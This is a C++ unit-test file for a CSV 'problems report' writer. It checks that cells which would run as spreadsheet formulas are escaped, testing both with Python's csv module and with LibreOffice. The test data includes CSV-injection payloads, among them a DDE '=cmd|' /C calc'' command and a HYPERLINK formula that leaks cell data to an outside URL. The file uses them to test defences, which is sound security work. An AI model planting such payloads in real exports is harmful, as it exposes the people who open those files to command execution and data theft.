// The problems report as a person opens it: in a spreadsheet, where a cell
// that looks like a formula would run, and in scripts that read CSV.
#include "app/problems_report.h"

#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "tests/support/run_command.h"
#include "tests/support/temp_dir.h"

namespace {

namespace fs = std::filesystem;
using app::ProblemsReport;

TEST(ProblemsReportField, TextsThatWouldRunInASpreadsheetStayText) {
  const struct {
    std::string text;
    std::string field;
  } cases[] = {
      {"", ""},
      {"Hello", "Hello"},
      {"a = b + c - d @ e", "a = b + c - d @ e"},
      {"=HYPERLINK(\"http://x\")", "\"'=HYPERLINK(\"\"http://x\"\")\""},
      {"+1", "'+1"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\t=1", "' =1"},
      {"\rx", "' x"},
      {"  =1", "'  =1"},  // some programs trim the blanks first
      {"\n=1", "' =1"},   // the line break becomes a blank
      {"ERROR: x", "ERROR: x"},
      {"a,b", "\"a,b\""},
      {"=a,b", "\"'=a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"one\r\ntwo", "one  two"},
      {"caf\xE9.nsf", "caf\xEF\xBF\xBD.nsf"},  // Latin-1 bytes of a file name
      {"\xC3\xA9t\xC3\xA9", "\xC3\xA9t\xC3\xA9"},
      {"\xED\xA0\x80", "\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBD"},  // a surrogate is no character
  };
  for (const auto& c : cases) EXPECT_EQ(ProblemsReport::Field(c.text), c.field) << c.text;
}

std::string Quote(const std::string& text) { return "'" + text + "'"; }

// The rows and formulas of a table as read_spreadsheet.py reads it.
nlohmann::json ReadTable(const std::string& path) {
  const testing_support::CommandResult output = testing_support::RunCommand(
      "/usr/bin/python3 " + Quote(PELLITRANE_SOURCE_DIR "/tests/app/read_spreadsheet.py") + " " +
      Quote(path));
  EXPECT_EQ(output.status, 0) << path;
  return output.status == 0 ? nlohmann::json::parse(output.output) : nlohmann::json();
}

// Rows whose subjects, folders and file names came from documents meant to
// run in a spreadsheet, and a file name that is not UTF-8.
const app::ProblemPlace kPlaces[] = {
    {"/srv/mail/caf\xE9.nsf", "=cmd|' /C calc'!A0", 0x8FA, "-1+1", "+Memo",
     "=HYPERLINK(\"http://example.com/?\"&A1,\"Click\")"},
    {"/srv/mail/ann.nsf", "@SUM(1,2)", 0x10, "\t=1+1", "\r=2+2", " =3+3"},
};
const char* const kWhatHappened[] = {"ERROR: =1+1 is not dump.", "-WARNING"};

// The same rows as a writer that only quotes would write them.
std::string UnguardedCsv() {
  auto quoted = [](const std::string& text) {
    std::string field = "\"";
    for (char c : text) field += c == '"' ? std::string("\"\"") : std::string(1, c);
    return field + "\"";
  };
  std::string csv = std::string(ProblemsReport::kHeader) + "\r\n";
  for (size_t i = 0; i < std::size(kPlaces); ++i) {
    const app::ProblemPlace& p = kPlaces[i];
    for (const std::string& cell :
         {p.Database, p.Folder, std::string("1"), std::string("1"), p.Unid, p.Form, p.Subject})
      csv += quoted(cell) + ",";
    csv += quoted(kWhatHappened[i]) + "\r\n";
  }
  return csv;
}

// The cells as the report must show them: what the document said, with
// "'" before a text that would be a formula and U+FFFD for a byte that is
// not UTF-8.
const std::vector<std::vector<std::string>> kShownRows = {
    {"Database", "Folder", "Note ID", "Note ID (hex)", "UNID", "Form", "Subject", "What happened"},
    {"/srv/mail/caf\xEF\xBF\xBD.nsf", "'=cmd|' /C calc'!A0", "2298", "8FA", "'-1+1", "'+Memo",
     "'=HYPERLINK(\"http://example.com/?\"&A1,\"Click\")", "ERROR: =1+1 is not dump."},
    {"/srv/mail/ann.nsf", "'@SUM(1,2)", "16", "10", "' =1+1", "' =2+2", "' =3+3", "'-WARNING"},
};

class ProblemsReportSpreadsheet : public ::testing::Test {
 protected:
  void SetUp() override {
    ProblemsReport report;
    ASSERT_TRUE(report.Open(report_));
    for (size_t i = 0; i < std::size(kPlaces); ++i)
      ASSERT_TRUE(report.Add(kPlaces[i], kWhatHappened[i]));
    ASSERT_TRUE(report.Close());
    testing_support::WriteFileBytes(unguarded_, UnguardedCsv());
  }

  // LibreOffice's own CSV import (comma, quote, UTF-8, from line 1) of
  // `csv`, saved as a flat OpenDocument spreadsheet; its path.
  std::string ConvertWithLibreOffice(const std::string& csv) {
    const auto output = testing_support::RunCommand(
        "soffice --headless --norestore -env:UserInstallation=file://" + dir_.Path() +
        "profile --infilter=CSV:44,34,76,1 --convert-to fods --outdir " + Quote(dir_ / "fods") +
        " " + Quote(csv) + " 2>&1");
    const std::string fods = dir_ / ("fods/" + fs::path(csv).stem().string() + ".fods");
    EXPECT_EQ(output.status, 0) << output.output;
    EXPECT_TRUE(fs::exists(fods)) << output.output;
    return fods;
  }

  testing_support::ScratchDir dir_;
  const std::string report_ = dir_ / "Pellitrane_log_1_problems.csv";
  const std::string unguarded_ = dir_ / "unguarded.csv";
};

TEST_F(ProblemsReportSpreadsheet, PythonsCsvModuleReadsEveryCellAsWritten) {
  if (!fs::exists("/usr/bin/python3")) GTEST_SKIP() << "/usr/bin/python3 is not installed";
  const nlohmann::json table = ReadTable(report_);
  EXPECT_EQ(table["rows"].get<std::vector<std::vector<std::string>>>(), kShownRows);
}

TEST_F(ProblemsReportSpreadsheet, LibreOfficeMakesNoCellAFormula) {
  if (!fs::exists("/usr/bin/python3")) GTEST_SKIP() << "/usr/bin/python3 is not installed";
  if (testing_support::RunCommand("soffice --version >/dev/null 2>&1").status != 0)
    GTEST_SKIP() << "LibreOffice's soffice cannot run here (make test installs "
                    "libreoffice-calc-nogui); the spreadsheet check is left out";
  // The same cells without the guard do run: the check would see them.
  const nlohmann::json unguarded = ReadTable(ConvertWithLibreOffice(unguarded_));
  EXPECT_FALSE(unguarded["formulas"].empty()) << unguarded.dump();

  const nlohmann::json table = ReadTable(ConvertWithLibreOffice(report_));
  EXPECT_TRUE(table["formulas"].empty()) << table.dump();
  EXPECT_EQ(table["rows"].get<std::vector<std::vector<std::string>>>(), kShownRows);
}

// A run that is killed never closes its report: each row must already be
// in the file when Add returns. A document's note ID is in the run log's
// decimal form and in hexadecimal; a problem of no document has neither.
TEST(ProblemsReportFile, EachRowIsInTheFileBeforeTheReportCloses) {
  testing_support::ScratchDir dir;
  const std::string path = dir / "Pellitrane_log_1_problems.csv";
  ProblemsReport report;
  ASSERT_TRUE(report.Open(path));
  EXPECT_EQ(testing_support::ReadFileBytes(path), std::string(ProblemsReport::kHeader) + "\r\n");
  ASSERT_TRUE(
      report.Add({"/srv/mail/ann.nsf", "Inbox", 0x8FA, "", "Memo", "Hello"}, "ERROR: cut short"));
  const std::string first_row = "/srv/mail/ann.nsf,Inbox,2298,8FA,,Memo,Hello,ERROR: cut short\r\n";
  EXPECT_EQ(testing_support::ReadFileBytes(path),
            std::string(ProblemsReport::kHeader) + "\r\n" + first_row);
  ASSERT_TRUE(report.Add({"/srv/mail/ann.nsf", "Projects", 0, "", "", ""}, "ERROR: folder"));
  EXPECT_EQ(testing_support::ReadFileBytes(path),
            std::string(ProblemsReport::kHeader) + "\r\n" + first_row +
                "/srv/mail/ann.nsf,Projects,,,,,,ERROR: folder\r\n");
}

}  // namespace
